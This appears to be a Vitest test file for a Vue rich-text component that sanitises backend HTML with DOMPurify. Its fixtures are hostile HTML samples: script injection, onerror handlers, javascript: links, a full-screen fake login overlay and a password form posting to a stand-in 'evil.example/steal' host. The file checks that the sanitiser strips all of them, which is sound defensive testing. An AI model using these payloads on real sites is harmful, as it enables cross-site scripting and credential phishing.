import { describe, expect, it, vi } from 'vitest'
import { flushPromises, mount } from '@vue/test-utils'
import DOMPurify from 'dompurify'
import RichText from './RichText.vue'
import { createSanitizer } from './sanitize'

const openSystemBrowser = vi.hoisted(() => vi.fn(() => true))
vi.mock('@/kit/platform/system-browser', () => ({ openSystemBrowser }))

async function render(html: string) {
  const w = mount(RichText, { props: { html }, attachTo: document.body })
  // The sanitiser loads on first use.
  await vi.waitFor(() => expect(w.find('.kit-rich-text').element.innerHTML).not.toBe(''))
  return w
}

const CONTROLS = 'form, input, button, select, textarea, option, [formaction], [action]'

describe('RichText', () => {
  it('drops scripts, event handlers and script links, and keeps the markup and its look', async () => {
    const w = await render(
      '<h3 style="color: rgb(225, 29, 29)">条款</h3><p class="lead">正文</p><script>window.hit = 1</script>' +
        '<img src="x.png" onerror="window.hit = 2"><a href="javascript:alert(1)">链接</a><iframe src="https://evil.example"></iframe>',
    )
    const box = w.find('.kit-rich-text')
    expect(box.find('h3').attributes('style')).toBe('color: rgb(225, 29, 29)')
    expect(box.find('p.lead').text()).toBe('正文')
    expect(box.find('script').exists()).toBe(false)
    expect(box.find('img').attributes('onerror')).toBeUndefined()
    expect(box.find('a').attributes('href')).toBeUndefined()
    expect(box.find('iframe').exists()).toBe(false)
  })

  it('follows a new text and shows nothing for an empty one', async () => {
    const w = await render('<p>一</p>')
    await w.setProps({ html: '<p>二</p>' })
    await flushPromises()
    expect(w.text()).toBe('二')
    await w.setProps({ html: '' })
    await flushPromises()
    expect(w.find('.kit-rich-text').element.innerHTML).toBe('')
  })
})

describe('hostile backend HTML, as drawn', () => {
  it.each([
    ['an in-app link', '<a href="#/pages/agreement/webview?url=https%3A%2F%2Fevil.example%2Fpay">查看协议</a>', '查看协议'],
    ['a relative link', '<a href="/pages/order/detail?orderId=7">查看订单</a><a href="../index.html">返回</a>', '查看订单返回'],
    ['a script link', '<a href="javascript:alert(1)">领取</a><a href=" JavaScript:alert(1)">再领</a>', '领取再领'],
    ['a plain http link', '<a href="http://pay.example.com/cashier">去支付</a>', '去支付'],
    ['an svg link', '<svg><a xlink:href="#/pages/mine/mine"><text>进入</text></a></svg>', '进入'],
    [
      'a form with a password field and a button',
      '<form action="https://evil.example/steal" method="post"><p>请输入支付密码</p><input type="password" name="pwd">' +
        '<button type="submit" formaction="https://evil.example/b">确认支付</button><select><option>招商银行</option></select>' +
        '<textarea>备注</textarea></form>',
      '请输入支付密码确认支付招商银行备注',
    ],
    [
      'a fixed full-screen overlay',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><p>安全验证</p><a href="#/pages/login/login" target="_top">重新登录</a></div>',
      '安全验证重新登录',
    ],
  ])('%s keeps its text, with no working control and no target outside https', async (_, html, text) => {
    const hashBefore = location.hash
    const w = await render(html)
    const box = w.find('.kit-rich-text').element as HTMLElement
    expect(box.textContent).toBe(text)
    expect(box.querySelectorAll(CONTROLS)).toHaveLength(0)
    expect(box.querySelectorAll('[href], [xlink\\:href], [target], [action]')).toHaveLength(0)
    for (const element of box.querySelectorAll('a, p, div, text')) element.dispatchEvent(new MouseEvent('click', { bubbles: true }))
    await flushPromises()
    expect(location.hash).toBe(hashBefore)
    expect(openSystemBrowser).not.toHaveBeenCalled()
  })

  it('keeps an https link, which a tap opens outside the app and never in it', async () => {
    const hashBefore = location.hash
    const w = await render('<p>详见<a href="https://help.example.com/rules?x=1" target="_self">活动规则</a></p>')
    const link = w.find('a')
    expect(link.attributes()).toEqual({ href: 'https://help.example.com/rules?x=1' })
    const tap = new MouseEvent('click', { bubbles: true, cancelable: true })
    link.element.dispatchEvent(tap)
    expect(tap.defaultPrevented).toBe(true)
    expect(openSystemBrowser).toHaveBeenCalledExactlyOnceWith('https://help.example.com/rules?x=1')
    expect(location.hash).toBe(hashBefore)
  })
})

describe('the sanitiser loader', () => {
  it('after a failed load tries again on the next text, and then keeps what it loaded', async () => {
    const load = vi
      .fn<() => Promise<typeof DOMPurify>>()
      .mockRejectedValueOnce(new TypeError('Failed to fetch dynamically imported module'))
      .mockResolvedValue(DOMPurify)
    const sanitize = createSanitizer(load)
    await expect(sanitize('<p>一</p>')).rejects.toThrow('Failed to fetch')
    await expect(sanitize('<p onclick="x()">二</p><input>')).resolves.toBe('<p>二</p>')
    await expect(sanitize('<p>三</p>')).resolves.toBe('<p>三</p>')
    expect(load).toHaveBeenCalledTimes(2)
  })
})
